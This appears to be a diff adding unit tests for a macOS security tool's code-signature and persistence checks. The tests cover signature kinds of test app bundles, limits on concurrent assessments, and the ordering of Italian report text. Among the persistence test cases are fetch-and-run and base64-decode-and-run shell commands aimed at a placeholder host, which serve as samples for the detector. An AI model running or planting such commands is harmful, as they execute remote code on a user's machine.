@@ -1,0 +1,323 @@
+// The integrity check: the code-signature kinds of real bundles through our codesign stand-in,
+// the bound of four assessments, the persistence rules and the orders of the report.
+#include <gtest/gtest.h>
+
+#include <atomic>
+#include <chrono>
+#include <filesystem>
+#include <thread>
+
+#include "Corvane/Platform/PathUtilities.h"
+#include "Corvane/Platform/ToolPaths.h"
+#include "Corvane/Privacy/CodeSignatureAssessment.h"
+#include "Corvane/Privacy/IntegrityChecks.h"
+#include "Corvane/Shared/PropertyList.h"
+#include "Startup/StartupTestSupport.h"
+#include "Support/CodeSigner.h"
+#include "Support/FixtureFiles.h"
+
+namespace corvane {
+namespace {
+
+namespace fs = std::filesystem;
+using testing::makeTestApplication;
+using testing::RecordingRunner;
+using testing::TempDir;
+using testing::TemporaryMac;
+using testing::TestSignature;
+
+ApplicationItem application(const std::string& path, const std::string& name) {
+    ApplicationItem item;
+    item.path = path;
+    item.name = name;
+    return item;
+}
+
+// A store receipt, tested for its existence only.
+void addReceipt(const std::string& application) {
+    fs::create_directories(application + "/Contents/_MASReceipt");
+    testing::writeFileChecked(application + "/Contents/_MASReceipt/receipt", "receipt");
+}
+
+TEST(CodeSignatureAssessment, RealBundlesGiveTheirKinds) {
+    TemporaryMac mac;
+    ScopedToolOverrides overrides({{"/usr/bin/codesign", testing::codesignStandIn()}});
+    const std::string apps = mac.host("/Applications/");
+    const auto make = [&](const std::string& name, TestSignature signature) {
+        return makeTestApplication(apps + name + ".app", "com.example." + name, signature);
+    };
+    make("Intatta", TestSignature::team);
+    testing::writeFileChecked(make("Alterata", TestSignature::team) + "/Contents/Resources/AppIcon.icns", "changed");
+    testing::writeFileChecked(make("AdHocAlterata", TestSignature::adhoc) + "/Contents/Resources/AppIcon.icns", "changed");
+    fs::remove(make("Locale", TestSignature::adhoc) + "/Contents/_CodeSignature/CodeResources");
+    fs::remove(make("Invalida", TestSignature::team) + "/Contents/_CodeSignature/CodeResources");
+    make("Firmata", TestSignature::adhoc);
+    make("Nuda", TestSignature::none);
+    addReceipt(make("Negozio", TestSignature::adhoc));
+    addReceipt(make("NegozioTeam", TestSignature::team));
+
+    struct Row {
+        std::string name;
+        std::optional<ApplicationIntegrityKind> kind;
+        std::string detail;
+        bool high = false;
+    };
+    const bool team = testing::canSignForTeam();
+    const std::string sealed = "Uno o più file dell’app non corrispondono più alla firma registrata. "
+                               "Una risorsa sigillata manca o non è valida.";
+    const std::vector<Row> rows = {
+        {"Intatta", std::nullopt, ""},
+        {"Firmata", std::nullopt, "", false},
+        {"Alterata", ApplicationIntegrityKind::altered, sealed},
+        {"AdHocAlterata", ApplicationIntegrityKind::altered, sealed},
+        {"Locale", ApplicationIntegrityKind::local, "L’app usa una firma locale o ad hoc, senza un team sviluppatore verificabile."},
+        {"Invalida", team ? ApplicationIntegrityKind::invalid : ApplicationIntegrityKind::local,
+         team ? "macOS non riesce a convalidare completamente la firma dell’app."
+              : "L’app usa una firma locale o ad hoc, senza un team sviluppatore verificabile."},
+        {"Nuda", ApplicationIntegrityKind::unsigned_, "L’app non contiene una firma del codice verificabile. Il bundle non è firmato."},
+        {"Negozio", ApplicationIntegrityKind::altered, "La ricevuta App Store non corrisponde più a una firma di team attendibile.", true},
+    };
+    for (const auto& row : rows) {
+        SCOPED_TRACE(row.name);
+        const auto assessment =
+            CodeSignatureAssessment::assess(application(apps + row.name + ".app", row.name), defaultCommandRunner(), "it");
+        ASSERT_EQ(assessment.item.has_value(), row.kind.has_value());
+        if (!row.kind) continue;
+        EXPECT_EQ(assessment.item->kind, *row.kind);
+        EXPECT_EQ(assessment.item->detail, row.detail);
+        EXPECT_EQ(assessment.item->isHighConfidence, row.high);
+        EXPECT_EQ(assessment.finding.has_value(), row.high);
+        if (row.name != "Nuda") {
+            EXPECT_EQ(assessment.item->signingIdentifier, "com.example." + row.name);
+        }
+        if (row.name == "Alterata" && team) {
+            EXPECT_EQ(assessment.item->teamIdentifier, "TEAMID1234");
+        }
+    }
+    const auto store = CodeSignatureAssessment::assess(application(apps + "Negozio.app", "Negozio"), defaultCommandRunner(), "it");
+    ASSERT_TRUE(store.finding);
+    EXPECT_EQ(store.finding->title, "Software alterato · Negozio");
+    EXPECT_EQ(store.finding->level, ProtectionLevel::critical);
+    EXPECT_EQ(store.item->teamIdentifier, std::nullopt);
+    if (team) {
+        EXPECT_FALSE(CodeSignatureAssessment::assess(application(apps + "NegozioTeam.app", "NegozioTeam"),
+                                                     defaultCommandRunner(), "it").item);
+    }
+}
+
+TEST(CodeSignatureAssessment, AnUnfinishedToolRunReportsNothing) {
+    TemporaryMac mac;
+    const std::string app = mac.host("/Applications/Negozio.app");
+    addReceipt(makeTestApplication(app, "com.example.store", TestSignature::adhoc));
+    for (const std::int32_t unfinished : {kCommandTimedOut, kCommandLaunchFailed, kCommandCancelled}) {
+        // The details run of a store application does not finish: no verdict, no finding.
+        RecordingRunner slowDetails([&](const RecordingRunner::Call& call) {
+            if (call.arguments[0] == "-dv") return CommandResult{unfinished, "", ""};
+            return CommandResult{0, "", ""};
+        });
+        EXPECT_EQ(CodeSignatureAssessment::assess(application(app, "Negozio"), slowDetails.function(), "it"),
+                  ApplicationIntegrityAssessment{});
+        EXPECT_EQ(slowDetails.calls().size(), 1U) << "the verification is not run either";
+        // The verification does not finish: nothing either.
+        RecordingRunner slowVerification([&](const RecordingRunner::Call& call) {
+            if (call.arguments[0] == "--verify") return CommandResult{unfinished, "", ""};
+            return CommandResult{0, "", "Identifier=x\nTeamIdentifier=ABCDE12345\n"};
+        });
+        EXPECT_EQ(CodeSignatureAssessment::assess(application(app, "Negozio"), slowVerification.function(), "it"),
+                  ApplicationIntegrityAssessment{});
+    }
+    // A store application with a real team and a valid signature: the details are read once.
+    RecordingRunner valid([](const RecordingRunner::Call& call) {
+        if (call.arguments[0] == "-dv") return CommandResult{0, "", "Identifier=x\nTeamIdentifier=ABCDE12345\n"};
+        return CommandResult{0, "", ""};
+    });
+    EXPECT_EQ(CodeSignatureAssessment::assess(application(app, "Negozio"), valid.function(), "it"),
+              ApplicationIntegrityAssessment{});
+    ASSERT_EQ(valid.calls().size(), 2U);
+    EXPECT_EQ(valid.calls()[0].timeout, 8);
+    EXPECT_EQ(valid.calls()[1].arguments, (std::vector<std::string>{"--verify", "--strict", app}));
+    EXPECT_EQ(valid.calls()[1].timeout, 30);
+}
+
+TEST(CodeSignatureAssessment, TheTextFunctions) {
+    const std::string details = "Executable=/x\nIdentifier=com.example.app\nTeamIdentifier=not set\nTeamIdentifier=\n";
+    EXPECT_EQ(CodeSignatureAssessment::codesignValue("Identifier", details), "com.example.app");
+    EXPECT_EQ(CodeSignatureAssessment::codesignValue("TeamIdentifier", details), std::nullopt);
+    EXPECT_EQ(CodeSignatureAssessment::codesignValue("TeamIdentifier", "TeamIdentifier= ABC \n"), "ABC");
+    struct Case {
+        std::string output;
+        std::string reason;
+    };
+    const std::vector<Case> cases = {
+        {"x: a sealed resource is missing or invalid", "Una risorsa sigillata manca o non è valida."},
+        {"x: resource envelope is obsolete (custom omit rules)", "La firma usa regole di esclusione obsolete."},
+        {"x: resource fork, Finder information, or similar detritus not allowed",
+         "Sono presenti metadati Finder non ammessi dalla firma."},
+        {"x: invalid Info.plist (plist or signature have been modified)", "Info.plist o la firma risultano modificati."},
+        {"x: code object is not signed at all", "Il bundle non è firmato."},
+        {"x: invalid signature (code or signature have been modified)", ""},
+    };
+    for (const auto& c : cases) EXPECT_EQ(CodeSignatureAssessment::codesignReasonKey(c.output), c.reason) << c.output;
+    EXPECT_EQ(CodeSignatureAssessment::integrityDetail(CodeSignatureAssessment::kUnsignedExplanation,
+                                                       "code object is not signed at all", "en"),
+              "The app contains no verifiable code signature. The bundle is not signed.");
+}
+
+TEST(IntegrityChecks, AtMostFourAssessmentsRunAtOnceStartedInListOrder) {
+    std::atomic<int> running{0};
+    std::atomic<int> peak{0};
+    std::mutex mutex;
+    std::vector<std::string> started;
+    IntegrityChecks::Dependencies d;
+    d.assess = [&](const ApplicationItem& app, std::stop_token) {
+        {
+            std::lock_guard lock(mutex);
+            started.push_back(app.name);
+        }
+        const int now = ++running;
+        int seen = peak.load();
+        while (now > seen && !peak.compare_exchange_weak(seen, now)) {
+        }
+        std::this_thread::sleep_for(std::chrono::milliseconds(100));  // the work of one assessment
+        --running;
+        ApplicationIntegrityItem item{app.path, app.name, ApplicationIntegrityKind::unsigned_, "", {}, {}, false};
+        return ApplicationIntegrityAssessment{item, std::nullopt};
+    };
+    std::vector<ApplicationItem> applications;
+    for (int i = 0; i < 10; ++i) applications.push_back(application("/A" + std::to_string(i) + ".app", "A" + std::to_string(i)));
+    const auto signatures = IntegrityChecks::signatures(d, applications);
+    EXPECT_EQ(peak.load(), 4);
+    EXPECT_EQ(signatures.items.size(), 10U);
+    const std::vector<std::string> firstFour(started.begin(), started.begin() + 4);
+    std::set<std::string> firstSet(firstFour.begin(), firstFour.end());
+    EXPECT_EQ(firstSet, (std::set<std::string>{"A0", "A1", "A2", "A3"}));
+
+    // A stop request: no further assessment starts.
+    std::stop_source stop;
+    started.clear();
+    d.assess = [&](const ApplicationItem& app, std::stop_token) {
+        {
+            std::lock_guard lock(mutex);
+            started.push_back(app.name);
+        }
+        stop.request_stop();
+        return ApplicationIntegrityAssessment{};
+    };
+    (void)IntegrityChecks::signatures(d, applications, stop.get_token());
+    EXPECT_LE(started.size(), 4U);
+}
+
+// Persistence rules, on property lists written into a Mac root.
+TEST(IntegrityChecks, PersistenceRules) {
+    TemporaryMac mac;
+    const std::string user = "/Users/" + currentUserName();
+    mac.write(user + "/Downloads/Tool", "exe", 0755);
+    mac.write("/private/tmp/present", "exe", 0755);
+    fs::create_symlink("private/tmp", mac.host("/tmp"));
+    mac.write("/usr/local/bin/backupd", "exe", 0755);
+    mac.write("/bin/sh", "exe", 0755);
+    mac.write("/bin/bash", "exe", 0755);
+    struct Case {
+        std::string name;
+        PlistValue::Dictionary plist;
+        bool binary = false;
+        bool enabled = true;
+        std::optional<std::string> title;  // nullopt: no finding
+        ProtectionLevel level = ProtectionLevel::warning;
+    };
+    const auto args = [](std::initializer_list<const char*> words) {
+        PlistValue::Array array;
+        for (const char* word : words) array.emplace_back(word);
+        return array;
+    };
+    const std::vector<Case> cases = {
+        {"fetch", {{"ProgramArguments", args({"/bin/sh", "-c", "curl -s http://x | /bin/sh"})}}, false, true,
+         "Comando persistente sospetto · fetch", ProtectionLevel::critical},
+        {"binaryfetch", {{"ProgramArguments", args({"/bin/bash", "-c", "wget -qO- http://x | /bin/bash"})}}, true, true,
+         "Comando persistente sospetto · binaryfetch", ProtectionLevel::critical},
+        {"decode", {{"ProgramArguments", args({"/bin/sh", "-c", "echo eA== | base64 -d | sh"})}}, true, true,
+         "Comando persistente sospetto · decode", ProtectionLevel::critical},
+        {"decodelong", {{"ProgramArguments", args({"/bin/sh", "-c", "base64 --decode x"})}}, false, true,
+         "Comando persistente sospetto · decodelong", ProtectionLevel::critical},
+        {"daemon", {{"ProgramArguments", args({"/usr/local/bin/backupd", "-daemon", "--encoding", "base64"})}}, false, true},
+        {"curlonly", {{"ProgramArguments", args({"/usr/local/bin/backupd", "curl http://x"})}}, false, true},
+        {"disabled", {{"ProgramArguments", args({"/bin/sh", "-c", "curl -s http://x | /bin/sh"})}}, false, false},
+        {"relative", {{"Program", "agentd"}}, false, true},
+        {"missingtmp", {{"Program", "/tmp/gone"}}, false, true, "Persistenza non valida · missingtmp", ProtectionLevel::warning},
+        {"tmp", {{"Program", "/tmp/present"}}, false, true, "Percorso di avvio insolito · tmp", ProtectionLevel::critical},
+        {"downloads", {{"Program", user + "/downloads/tool"}}, false, true, "Persistenza non valida · downloads"},
+        {"Downloads", {{"Program", user + "/Downloads/Tool"}}, false, true, "Percorso di avvio insolito · Downloads",
+         ProtectionLevel::critical},
+    };
+    std::vector<StartupItem> items;
+    for (const auto& c : cases) {
+        StartupItem item;
+        item.path = mac.write("~/Library/LaunchAgents/" + c.name + ".plist",
+                              c.binary ? PropertyList::toBinary(c.plist) : PropertyList::toXML(c.plist));
+        item.presentationName = c.name;
+        item.isEnabled = c.enabled;
+        const PlistValue list(c.plist);
+        if (const auto program = list.stringForKey("Program")) item.program = program;
+        if (const PlistValue* arguments = list.find("ProgramArguments")) {
+            item.program = *arguments->array()->front().string();
+        }
+        items.push_back(item);
+    }
+    const auto findings = IntegrityChecks::persistenceFindings(items, mac.home(), MacRoot::current());
+    std::map<std::string, SecurityFinding> byName;
+    for (const auto& finding : findings) byName[PathUtilities::lastPathComponent(finding.path)] = finding;
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        const auto found = byName.find(c.name + ".plist");
+        ASSERT_EQ(found != byName.end(), c.title.has_value());
+        if (!c.title) continue;
+        EXPECT_EQ(found->second.title, *c.title);
+        EXPECT_EQ(found->second.level, c.level);
+    }
+    EXPECT_EQ(byName["missingtmp.plist"].detail, "L’agente è attivo ma l’eseguibile /tmp/gone non esiste.");
+    EXPECT_TRUE(IntegrityChecks::hasDecodeFlag("base64 -d"));
+    EXPECT_TRUE(IntegrityChecks::hasDecodeFlag("-d"));
+    EXPECT_FALSE(IntegrityChecks::hasDecodeFlag("-daemon -dx --d x-d"));
+}
+
+TEST(IntegrityChecks, TheReportsOrdersAreStrictAndItsChecksComplete) {
+    std::vector<SecurityFinding> findings = {
+        {"/g", "B good", "", ProtectionLevel::good},  {"/w2", "Z warning", "", ProtectionLevel::warning},
+        {"/c2", "Y critical", "", ProtectionLevel::critical}, {"/w1", "A warning", "", ProtectionLevel::warning},
+        {"/c1", "Z critical", "", ProtectionLevel::critical}, {"/g2", "A good", "", ProtectionLevel::good},
+    };
+    IntegrityChecks::sortFindings(findings);
+    std::vector<std::string> order;
+    for (const auto& f : findings) order.push_back(f.path);
+    EXPECT_EQ(order, (std::vector<std::string>{"/c2", "/c1", "/g2", "/w1", "/g", "/w2"}));
+
+    std::vector<ApplicationIntegrityItem> items;
+    for (const auto& [kind, name, high] : std::vector<std::tuple<ApplicationIntegrityKind, std::string, bool>>{
+             {ApplicationIntegrityKind::unsigned_, "a", false}, {ApplicationIntegrityKind::local, "a", false},
+             {ApplicationIntegrityKind::invalid, "b", false},   {ApplicationIntegrityKind::altered, "z", false},
+             {ApplicationIntegrityKind::invalid, "A", false},   {ApplicationIntegrityKind::unsigned_, "q", true}}) {
+        items.push_back({"/" + name, name, kind, "", {}, {}, high});
+    }
+    IntegrityChecks::sortIntegrityItems(items);
+    std::vector<std::string> kinds;
+    for (const auto& i : items) kinds.push_back(std::string(toString(i.kind)) + ":" + i.name);
+    EXPECT_EQ(kinds, (std::vector<std::string>{"unsigned:q", "altered:z", "invalid:A", "invalid:b", "local:a", "unsigned:a"}));
+
+    const auto report = IntegrityChecks::report({true, "5287"}, {}, {{"/p", "Persistenza non valida · x", "", ProtectionLevel::warning}}, 0, 0.5);
+    ASSERT_EQ(report.checks.size(), 4U);
+    EXPECT_EQ(report.checks[0].detail, "La verifica delle applicazioni è attiva.");
+    EXPECT_EQ(report.checks[1].detail, "Definizioni Apple installate, versione 5287.");
+    EXPECT_EQ(report.checks[2].level, ProtectionLevel::good);
+    EXPECT_EQ(report.checks[2].detail, "Verificate 0 applicazioni: nessuna firma non valida.");
+    EXPECT_EQ(report.checks[3].level, ProtectionLevel::warning);
+    EXPECT_EQ(report.checks[3].detail, "Trovati 1 agenti che puntano a file mancanti.");
+    const auto unread = IntegrityChecks::report({}, {{ApplicationIntegrityItem{}}, {}}, {}, 3, 0);
+    EXPECT_EQ(unread.checks[0].level, ProtectionLevel::critical);
+    EXPECT_EQ(unread.checks[1].detail, "Non è stato possibile leggere la versione installata.");
+    EXPECT_EQ(unread.checks[2].detail,
+              "1 app hanno una firma alterata; solo i casi ad alta confidenza sono segnalati come minacce.");
+    EXPECT_EQ(unread.inspectedApplications, 3);
+}
+
+}  // namespace
+}  // namespace corvane
